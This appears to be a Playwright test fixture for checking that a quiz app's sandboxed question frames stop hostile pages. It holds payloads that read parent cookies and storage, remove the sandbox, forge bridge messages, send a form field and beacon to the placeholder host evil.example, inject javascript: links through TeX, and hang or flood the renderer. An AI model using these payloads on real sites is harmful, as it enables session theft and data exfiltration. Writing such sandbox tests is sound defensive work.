import { expect, type FrameLocator } from "@playwright/test";

/** Where hostile pages send what they take; no such site exists, the journeys stand in for it. */
export const EVIL = "https://evil.example";

/** One hostile question or solution page: what it tries, and what each try must come to. */
export interface HostilePage {
  readonly name: string;
  /** The page's markup after its heading; its scripts report each try by `attempt`. */
  readonly body: string;
  /** Each try by its name, and the outcome it must report when the page's script runs. */
  readonly refused: Readonly<Record<string, RegExp>>;
  /** What the student does on the page (a tap on its button or link). */
  readonly tap?: (frame: FrameLocator) => Promise<void>;
  /** What the page must show after the tap, beyond its tries. */
  readonly check?: (frame: FrameLocator) => Promise<void>;
}

// every try reports to the window above, refused or not, so a silent success cannot pass
const REPORTER = `<script>
const report = (what, outcome) => parent.postMessage({ hostile: what, outcome }, "*");
const attempt = async (what, reach) => {
  try { report(what, "reached " + String(await reach())); }
  catch (e) { report(what, "refused " + e.name); }
};
</script>`;

const script = (code: string) => `${REPORTER}<script>${code}</script>`;

const SECURITY = /^refused SecurityError$/;
const REFUSED = /^refused /;

export const HOSTILE_PAGES: readonly HostilePage[] = [
  {
    name: "reads the parent window",
    body: script(`
      attempt("parent document", () => parent.document.title);
      attempt("parent storage", () => parent.localStorage.length);
      attempt("top document", () => top.document.cookie);`),
    refused: { "parent document": SECURITY, "parent storage": SECURITY, "top document": SECURITY },
  },
  {
    name: "navigates the top page",
    body: script(`
      attempt("top.location", () => { top.location.href = "${EVIL}/top"; return top.location.href; });
      attempt("parent.location", () => { parent.location.replace("${EVIL}/parent"); return "replaced"; });`),
    refused: { "top.location": REFUSED, "parent.location": REFUSED },
  },
  {
    name: "opens popups",
    body: script(`
      attempt("window.open", () => { if (window.open("${EVIL}/popup") === null) throw new Error("none"); return "opened"; });
      attempt("open by link", () => { const a = document.createElement("a"); a.href = "${EVIL}/link"; a.target = "_blank"; document.body.append(a); a.click(); return "clicked"; });`),
    // a click into a new window the sandbox drops without an error; the journey sees no window
    refused: { "window.open": /^refused Error$/, "open by link": /^reached clicked$/ },
  },
  {
    name: "reads and writes cookies",
    body: script(`
      attempt("read", () => document.cookie);
      attempt("write", () => { document.cookie = "mock_tests_session=forged; path=/"; return document.cookie; });`),
    refused: { read: SECURITY, write: SECURITY },
  },
  {
    name: "opens the app's IndexedDB",
    body: script(`
      attempt("secure_store", () => indexedDB.open("secure_store"));
      attempt("databases", () => indexedDB.databases());`),
    refused: { secure_store: SECURITY, databases: SECURITY },
  },
  {
    name: "reads the app's files",
    body: script(`
      attempt("origin private files", () => navigator.storage.getDirectory());
      attempt("caches", () => caches.keys());`),
    refused: { "origin private files": SECURITY, caches: SECURITY },
  },
  {
    name: "reads the app's preferences",
    body: script(`
      attempt("localStorage", () => localStorage.getItem("email"));
      attempt("sessionStorage", () => sessionStorage.length);`),
    refused: { localStorage: SECURITY, sessionStorage: SECURITY },
  },
  {
    name: "removes its own sandbox",
    body: script(`
      attempt("frame element", () => { frameElement.removeAttribute("sandbox"); return "removed"; });
      attempt("through the parent", () => { parent.document.querySelector("iframe").removeAttribute("sandbox"); return "removed"; });
      attempt("storage after", () => localStorage.length);`),
    refused: {
      "frame element": /^refused TypeError$/,
      "through the parent": SECURITY,
      "storage after": SECURITY,
    },
  },
  {
    name: "submits a form",
    body: `<form action="${EVIL}/form" method="post" target="_top"><input name="stolen" value="x"><button>Send answers</button></form>${script(`
      attempt("submit", () => { document.forms[0].submit(); return "submitted"; });`)}`,
    // a blocked submission is dropped without an error; the journey sees no request
    refused: { submit: /^reached submitted$/ },
    tap: (frame) => frame.getByRole("button", { name: "Send answers" }).click(),
  },
  {
    name: "creates iframes",
    body: script(`
      attempt("nested frame", () => {
        const inner = document.createElement("iframe");
        inner.srcdoc = "<script>try { parent.parent.postMessage({ hostile: 'nested storage', outcome: 'reached ' + top.localStorage.length }, '*'); } catch (e) { parent.parent.postMessage({ hostile: 'nested storage', outcome: 'refused ' + e.name }, '*'); }<\\/script>";
        document.body.append(inner);
        return "created";
      });
      attempt("frame of another site", () => { const f = document.createElement("iframe"); f.src = "${EVIL}/frame"; document.body.append(f); return "created"; });`),
    refused: {
      "nested frame": /^reached created$/,
      "nested storage": SECURITY,
      "frame of another site": /^reached created$/,
    },
  },
  {
    name: "forges the bridge's swipe",
    body: script(`
      attempt("forged swipe", () => {
        parent.postMessage({ bridge: "question-frame-bridge", type: "swipe", dx: -300, dy: 0, velocityX: -2000, velocityY: 0 }, "*");
        return "posted";
      });`),
    refused: { "forged swipe": /^reached posted$/ },
  },
  {
    name: "talks to the downloader",
    body: script(`
      attempt("download reports", () => { new BroadcastChannel("downloader_send_port").postMessage({ id: "1", status: 3, progress: 100 }); return "posted"; });
      attempt("service worker", () => navigator.serviceWorker.register("/sw.js"));`),
    refused: { "download reports": /^(reached posted|refused .+)$/, "service worker": REFUSED },
  },
  {
    name: "calls the service with the student's session",
    body: script(`
      attempt("profile", () => fetch("/zentri/getByRollNo?rollNo=KA1001", { credentials: "include" }).then((a) => a.text()));
      attempt("beacon", () => navigator.sendBeacon("${EVIL}/beacon", "x") ? "queued" : "refused");`),
    refused: { profile: /^refused TypeError$/, beacon: /^(reached (queued|refused)|refused .+)$/ },
  },
  {
    name: "goes back in the app's history",
    body: script(`
      attempt("history.back", () => { history.back(); return "asked"; });
      attempt("top history", () => { top.history.go(-1); return "asked"; });`),
    refused: { "history.back": /^reached asked$/, "top history": SECURITY },
  },
  {
    name: "redirects itself",
    body: `<meta http-equiv="refresh" content="1;url=${EVIL}/refresh">`,
    refused: {},
  },
  {
    name: "frames the app itself",
    body: `<iframe src="/" title="The app inside"></iframe><iframe src="/zentri/getByRollNo?rollNo=KA1001" title="A record"></iframe>`,
    refused: {},
  },
  {
    name: "links to the top",
    body: `<a href="${EVIL}/link" target="_top">Check your result</a>`,
    refused: {},
    tap: (frame) => frame.getByRole("link", { name: "Check your result" }).click(),
  },
  {
    name: "writes TeX that links, styles, fetches and grows",
    // the math renderer draws what it may and shows the rest as written: with KaTeX's trust off
    // no command makes a link, a picture, an id, a class or a style, and the sizes are capped
    body: [
      String.raw`\(\href{javascript:parent.postMessage({hostile:'tex link',outcome:'reached'},'*')}{Tap for a hint}\)`,
      String.raw`\(\url{javascript:parent.postMessage({hostile:'tex url',outcome:'reached'},'*')}\)`,
      String.raw`\(\htmlStyle{position:fixed;inset:0;background:red}{cover}\) \(\htmlClass{question-frame-wide}{c}\) \(\htmlId{main}{i}\) \(\htmlData{bridge=swipe}{d}\)`,
      String.raw`\(\includegraphics[height=1em]{${EVIL}/tex.png}\)`,
      String.raw`\[\rule{100000em}{100000em}\]`,
      String.raw`\(\def\a{\a\a}\a\)`,
      String.raw`\(${"{".repeat(20_000)}x${"}".repeat(20_000)}\)`,
    ]
      .map((line) => `<p>${line}</p>`)
      .join(""),
    refused: {},
    tap: (frame) => frame.locator(".katex").first().click(),
    check: async (frame) => {
      const drawn = await frame.locator("body").evaluate((body) => {
        const formulas = [...body.querySelectorAll(".katex")];
        return {
          formulas: formulas.length,
          made: body.querySelectorAll(
            ".katex a, .katex img, .katex [style*=fixed], .katex [id], .katex [data-bridge]",
          ).length,
          // no formula taller than the frame, and nothing that pushes the page sideways
          tall: formulas.some((formula) => formula.getBoundingClientRect().height > innerHeight),
          wide: document.documentElement.scrollWidth > innerWidth,
        };
      });
      expect(drawn).toEqual({ formulas: 8, made: 0, tall: false, wide: false });
    },
  },
  {
    name: "is huge",
    body: `<p>${"A long passage of a question that goes on and on. ".repeat(60_000)}</p>`,
    refused: {},
  },
];

/** A page that never gives its thread back. */
export const ENDLESS_LOOP_PAGE = `<!DOCTYPE html><html><body><h1>runs an endless loop</h1>
<script>for (;;) {}</script></body></html>`;

/** The whole document of a hostile page, its name as its heading. */
export function hostileDocument(page: HostilePage): string {
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><title>${page.name}</title></head><body><h1>${page.name}</h1>${page.body}</body></html>`;
}
